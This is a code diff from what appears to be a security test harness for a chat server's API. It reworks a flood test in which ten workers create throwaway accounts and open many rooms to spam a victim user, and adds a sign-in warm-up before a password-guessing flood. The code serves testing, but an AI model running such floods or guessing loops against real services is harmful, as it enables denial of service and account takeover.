@@ -831,35 +831,35 @@ function findings(): Finding[] {
           let rooms = 0;
           let refused = 0;
           const text = 'v'.repeat(4000);
-          await inBatches(1100, 10, async () => {
-            let who: Account;
-            try {
-              who = await from.account();
-            } catch {
-              refused += 1;
-              return;
-            }
-            const room = await from.post(
-              '/api/room/create',
-              {
-                username: who.username,
-                selfname: who.username,
-                opname: victim.username,
-                type: 'I',
-              },
-              who.token,
-            );
-            const roomId = (room.json.data as Room | undefined)?._id;
-            if (!roomId) {
-              refused += 1;
-              return;
-            }
-            rooms += 1;
-            const ws = await joined(from, who, roomId);
-            ws.send(messageText(who, roomId, text).text);
-            await settle(ws);
-            ws.terminate();
-          });
+          // Ten at a time; a new throw-away account for every room the server lets it open.
+          await Promise.all(
+            Array.from({ length: 10 }, async () => {
+              let who = await from.account();
+              for (let i = 0; i < 110; i += 1) {
+                const room = await from.post(
+                  '/api/room/create',
+                  {
+                    username: who.username,
+                    selfname: who.username,
+                    opname: victim.username,
+                    type: 'I',
+                  },
+                  who.token,
+                );
+                const roomId = (room.json.data as Room | undefined)?._id;
+                if (!roomId) {
+                  refused += 1;
+                  continue;
+                }
+                rooms += 1;
+                const ws = await joined(from, who, roomId);
+                ws.send(messageText(who, roomId, text).text);
+                await settle(ws);
+                ws.terminate();
+                who = await from.account();
+              }
+            }),
+          );
           const checks = await Promise.all(
             [
               ['/api/user/getone', { username: victim.username, self: true, status: 1 }],
@@ -892,6 +892,15 @@ function findings(): Finding[] {
         await addVictim(server);
         const guessers = [4, 5, 6, 7].map((n) => attacker(server, n));
         const owner = attacker(server, 9);
+        // Warm-up at an ordinary pace: each password hash takes 16 MB, which the allocator keeps
+        // for the next one, so idle is a server that has checked passwords before.
+        for (let i = 0; i < 4; i += 1) {
+          await owner.post('/api/user/signin', {
+            email: VICTIM_EMAIL,
+            password: VICTIM_PASSWORD,
+            username: '',
+          });
+        }
         return async () => {
           let guesses = 0;
           const more = until(FLOOD_MS * 2);
